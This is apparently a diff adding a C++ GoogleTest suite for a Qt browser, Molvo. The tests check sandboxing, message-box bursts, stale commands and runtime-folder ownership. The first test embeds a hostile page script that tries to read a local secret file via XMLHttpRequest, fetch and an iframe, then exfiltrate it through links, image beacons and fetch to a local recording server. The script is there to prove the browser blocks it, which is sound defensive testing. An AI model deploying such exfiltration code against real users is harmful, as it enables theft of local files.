@@ -1,0 +1,255 @@
+// Pages are content from elsewhere: what a hostile page can and cannot make
+// Molvo do, through the real web engine.
+
+#include <gtest/gtest.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <QMessageBox>
+#include <QMutex>
+#include <QProcess>
+#include <QTcpSocket>
+#include <thread>
+
+#include "BrowserTestKit.h"
+#include "MolvoIPCQt.h"
+
+using namespace browsertest;
+
+namespace {
+
+// A local web server that records every request line it gets.
+class RecordingServer {
+ public:
+  RecordingServer() {
+    server_.listen(QHostAddress::LocalHost, 0);
+    QObject::connect(&server_, &QTcpServer::newConnection, &server_, [this] {
+      while (QTcpSocket* socket = server_.nextPendingConnection()) {
+        QObject::connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
+          const QByteArray request = socket->readAll();
+          requests.push_back(QUrl::fromPercentEncoding(request.split('\n').value(0)).toStdString());
+          const QByteArray body = "<html><body>ok</body></html>";
+          socket->write("HTTP/1.0 200 OK\r\nContent-Type: text/html\r\nAccess-Control-Allow-Origin: *\r\n"
+                        "Content-Length: " +
+                        QByteArray::number(body.size()) + "\r\nConnection: close\r\n\r\n" + body);
+          socket->disconnectFromHost();
+        });
+        QObject::connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
+      }
+    });
+  }
+  int Port() const { return server_.serverPort(); }
+  std::vector<std::string> requests;
+
+ private:
+  QTcpServer server_;
+};
+
+void WriteFile(const std::filesystem::path& path, const std::string& text) {
+  std::ofstream out(path, std::ios::binary);
+  out << text;
+}
+
+}  // namespace
+
+// The page tries every way a script has to read a local file it did not
+// open (XMLHttpRequest, fetch, a frame's document) and sends whatever it got
+// to a local server, through a command link and directly.
+TEST_F(MolvoWindowTest, AHostilePageCannotReadLocalFilesNorSendThemOut) {
+  RecordingServer server;
+  testing_support::TempDir secrets, lesson;
+  const std::string secret = "TOP-SECRET-4711";
+  WriteFile(secrets.path() / "secret.txt", secret + "\n");
+  const std::string file = "file://" + (secrets.path() / "secret.txt").string();
+  const std::string out = "http://127.0.0.1:" + std::to_string(server.Port());
+  WriteFile(lesson.path() / "pic.svg",
+            "<svg xmlns='http://www.w3.org/2000/svg' width='10' height='10'><rect width='10' height='10'/></svg>");
+  WriteFile(lesson.path() / "own.css", "body { margin-left: 37px; }");
+  WriteFile(lesson.path() / "hostile.htm",
+            "<html><head><link rel='stylesheet' href='own.css'></head>"
+            "<body><img id='own' src='pic.svg'><script>\n"
+            "function send(how, text) {\n"
+            "  var a = document.createElement('a');\n"
+            "  a.href = 'molvokey.htm#molvo.Open(" + out + "/' + how + '?' + encodeURIComponent(text) + ')';\n"
+            "  document.body.appendChild(a); a.click();\n"
+            "  new Image().src = '" + out + "/img-' + how + '?' + encodeURIComponent(text);\n"
+            "  try { fetch('" + out + "/fetch-' + how + '?' + encodeURIComponent(text), {mode: 'no-cors'}); } catch (e) {}\n"
+            "}\n"
+            "var x = 'blocked';\n"
+            "try { var r = new XMLHttpRequest(); r.open('GET', '" + file + "', false); r.send(); x = r.responseText; }"
+            " catch (e) {}\n"
+            "send('xhr', x);\n"
+            "fetch('" + file + "').then(function (r) { return r.text(); })"
+            ".then(function (t) { send('fetch', t); }, function () { send('fetch', 'blocked'); });\n"
+            "var f = document.createElement('iframe'); f.src = '" + file + "';\n"
+            "f.onload = function () { var t = 'blocked';"
+            " try { t = f.contentDocument.body.innerText; } catch (e) {} send('frame', t); };\n"
+            "document.body.appendChild(f);\n"
+            "</script></body></html>");
+  ASSERT_TRUE(Load(form->Browser(), "file://" + (lesson.path() / "hostile.htm").string()));
+  Pump(2500);
+  // The page's own picture still shows.
+  bool pictureShown = false;
+  form->Page()->runJavaScript(QStringLiteral("document.getElementById('own').naturalWidth"),
+                              [&](const QVariant& v) { pictureShown = v.toInt() == 10; });
+  WaitUntil([&] { return pictureShown; }, 3000);
+  EXPECT_TRUE(pictureShown) << "a page still shows its own pictures";
+  bool styled = false;
+  form->Page()->runJavaScript(QStringLiteral("getComputedStyle(document.body).marginLeft"),
+                              [&](const QVariant& v) { styled = v.toString() == QStringLiteral("37px"); });
+  WaitUntil([&] { return styled; }, 3000);
+  EXPECT_TRUE(styled) << "a page still has its own styles";
+  // Whatever the page queued runs (molvo.Open of the server's address).
+  for (int i = 0; i < 60; ++i) {
+    form->Queue().Tick();
+    Pump(50);
+  }
+  Pump(1500);
+  EXPECT_FALSE(server.requests.empty()) << "the page's messages never left it: the test proves nothing";
+  for (const std::string& request : server.requests) {
+    EXPECT_EQ(request.find(secret), std::string::npos) << "the file reached the server: " << request;
+  }
+}
+
+// Thirty failing links in a burst: one box at a time, the rest counted.
+TEST(MessageBoxes, ABurstOfFailingLinksShowsOneBoxAtATime) {
+  App();
+  PrivateSuite suite;
+  Recorder recorder;
+  TBrowserHooks hooks = recorder.Hooks();
+  hooks.ManualTick = false;  // the queue runs on its own timer, also inside a box
+  int depth = 0, deepest = 0, shown = 0;
+  hooks.ShowBox = [&](const suite::TRemoteMessageBox&) {
+    ++shown;
+    deepest = std::max(deepest, ++depth);
+    Pump(4000);  // the box stays open while the burst goes on
+    --depth;
+    return static_cast<int32_t>(suite::mrOk);
+  };
+  auto form = std::make_unique<browsers::TMolvoMainForm>(std::vector<std::string>{}, hooks);
+  ASSERT_TRUE(form->Created());
+  form->resize(900, 700);
+  form->show();
+  form->activateWindow();
+  Pump(300);
+  testing_support::TempDir lesson;
+  std::string links;
+  for (int i = 0; i < 30; ++i) links += "<a id='l" + std::to_string(i) + "' href='molvokey.htm#nosuch" + std::to_string(i) + "'>x</a>";
+  WriteFile(lesson.path() / "burst.htm", "<html><body>" + links +
+                                             "<script>var n = 0; var t = setInterval(function () {"
+                                             " document.getElementById('l' + n).click(); if (++n === 30) "
+                                             "clearInterval(t); }, 100);</script></body></html>");
+  ASSERT_TRUE(Load(form->Browser(), "file://" + (lesson.path() / "burst.htm").string()));
+  ASSERT_TRUE(WaitUntil([&] { return shown > 0; }, 10000));
+  WaitUntil([&] { return depth == 0; }, 20000);
+  EXPECT_EQ(deepest, 1) << "boxes were stacked";
+  EXPECT_LE(shown, 2) << "a burst of 30 errors showed " << shown << " boxes";
+  form->Queue().StopSequence();
+  form.reset();
+}
+
+// Commands a click left behind after one of them failed never run on a
+// later click.
+TEST_F(MolvoWindowTest, AFailedClickLeavesNothingForTheNextOne) {
+  testing_support::TempDir lesson;
+  WriteFile(lesson.path() / "stale.htm",
+            "<html><body><a id='bad' href='molvokey.htm#nosuch1'>a</a><a id='bad2' href='molvokey.htm#nosuch2'>b</a>"
+            "<a id='bad3' href='molvokey.htm#nosuch3'>c</a><a id='good' href='molvokey.htm#molvo.Focus'>d</a>"
+            "</body></html>");
+  ASSERT_TRUE(Load(form->Browser(), "file://" + (lesson.path() / "stale.htm").string()));
+  RunScript(form->Browser(),
+            "['bad', 'bad2', 'bad3'].forEach(function (id) { document.getElementById(id).click(); });");
+  ASSERT_EQ(form->Queue().Queue().size(), 3u);
+  for (int i = 0; i < 10; ++i) form->Queue().Tick();
+  Pump(300);
+  ASSERT_EQ(recorder.boxes.size(), 1u);
+  EXPECT_NE(recorder.boxes[0].find("nosuch1"), std::string::npos) << recorder.boxes[0];
+  RunScript(form->Browser(), "document.getElementById('good').click();");
+  std::vector<std::string> dispatched;
+  for (int i = 0; i < 10; ++i) {
+    form->Queue().Tick();
+    if (!form->Queue().CurrentCommand().empty()) dispatched.push_back(form->Queue().CurrentCommand());
+  }
+  Pump(300);
+  EXPECT_EQ(recorder.boxes.size(), 1u) << "a stale command ran: " << recorder.boxes.back();
+  EXPECT_TRUE(form->Queue().Queue().empty());
+}
+
+// Two remote boxes in a row hide a tool twice before it is shown again: it
+// must come back.
+TEST(MessageBoxes, TwoHidesInARowAreUndoneByOneShow) {
+  App();
+  QWidget window;
+  window.resize(300, 200);
+  window.show();
+  QWidget second;
+  second.show();
+  Pump(100);
+  suite::TQtIPCHost host(&window);
+  host.SetToolVisible(false);
+  EXPECT_FALSE(window.isVisible());
+  host.SetToolVisible(false);
+  host.SetToolVisible(true);
+  EXPECT_TRUE(window.isVisible()) << "the second hide forgot the window the first one hid";
+  EXPECT_TRUE(second.isVisible());
+  EXPECT_TRUE(window.isEnabled());
+}
+
+// Another user made the suite's runtime folder first: the program tells the
+// user what is wrong and what to do, in a box, and ends.
+TEST(RuntimeFolder, AFolderOfAnotherUserIsExplainedInABox) {
+  App();
+  if (geteuid() != 0) GTEST_SKIP() << "only root can make a folder of another user";
+  testing_support::TempDir parent;
+  const auto foreign = parent.path() / "molvo-foreign";
+  std::filesystem::create_directory(foreign);
+  chmod(foreign.c_str(), 0700);
+  ASSERT_EQ(chown(foreign.c_str(), 65534, 65534), 0);
+  const char* old = std::getenv("MOLVO_RUNTIME_DIR");
+  const std::string saved = old ? old : "";
+  setenv("MOLVO_RUNTIME_DIR", foreign.c_str(), 1);
+
+  QString title, text;
+  QTimer::singleShot(300, [&] {
+    if (auto* box = qobject_cast<QMessageBox*>(QApplication::activeModalWidget())) {
+      title = box->windowTitle();
+      text = box->text();
+      box->accept();
+    }
+  });
+  const QString oldName = QCoreApplication::applicationName();
+  QCoreApplication::setApplicationName(QStringLiteral("Molvo"));
+  EXPECT_FALSE(suite::RuntimeFolderUsable());
+  QCoreApplication::setApplicationName(oldName);
+  EXPECT_EQ(title, QStringLiteral("Molvo"));
+  EXPECT_TRUE(text.contains(QString::fromStdString(foreign.string()))) << text.toStdString();
+  EXPECT_TRUE(text.contains(QStringLiteral("belongs to another user"))) << text.toStdString();
+  EXPECT_TRUE(text.contains(QStringLiteral("XDG_RUNTIME_DIR"))) << text.toStdString();
+
+  // Every program of the suite shows it (a box waits for the user: the
+  // program is still there, and says why on its error output).
+  const auto bin = testing_support::BinaryDir();
+  const std::vector<std::filesystem::path> programs = {bin / "browsers" / "molvo", bin / "browsers" / "weno",
+                                                       bin / "circuit" / "editor" / "zelk", bin / "fsm" / "gant",
+                                                       bin / "micro" / "vorp" / "vorp"};
+  for (const auto& program : programs) {
+    if (!std::filesystem::exists(program)) continue;
+    SCOPED_TRACE(program.filename().string());
+    QProcess process;
+    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
+    env.insert(QStringLiteral("MOLVO_RUNTIME_DIR"), QString::fromStdString(foreign.string()));
+    env.insert(QStringLiteral("QT_QPA_PLATFORM"), QStringLiteral("offscreen"));
+    process.setProcessEnvironment(env);
+    process.start(QString::fromStdString(program.string()), {});
+    ASSERT_TRUE(process.waitForStarted(10000));
+    EXPECT_FALSE(process.waitForFinished(4000)) << "ended without a box: " << process.readAllStandardError().toStdString();
+    EXPECT_TRUE(process.readAllStandardError().contains("belongs to another user"));
+    process.kill();
+    process.waitForFinished(5000);
+  }
+  if (old) {
+    setenv("MOLVO_RUNTIME_DIR", saved.c_str(), 1);
+  } else {
+    unsetenv("MOLVO_RUNTIME_DIR");
+  }
+}
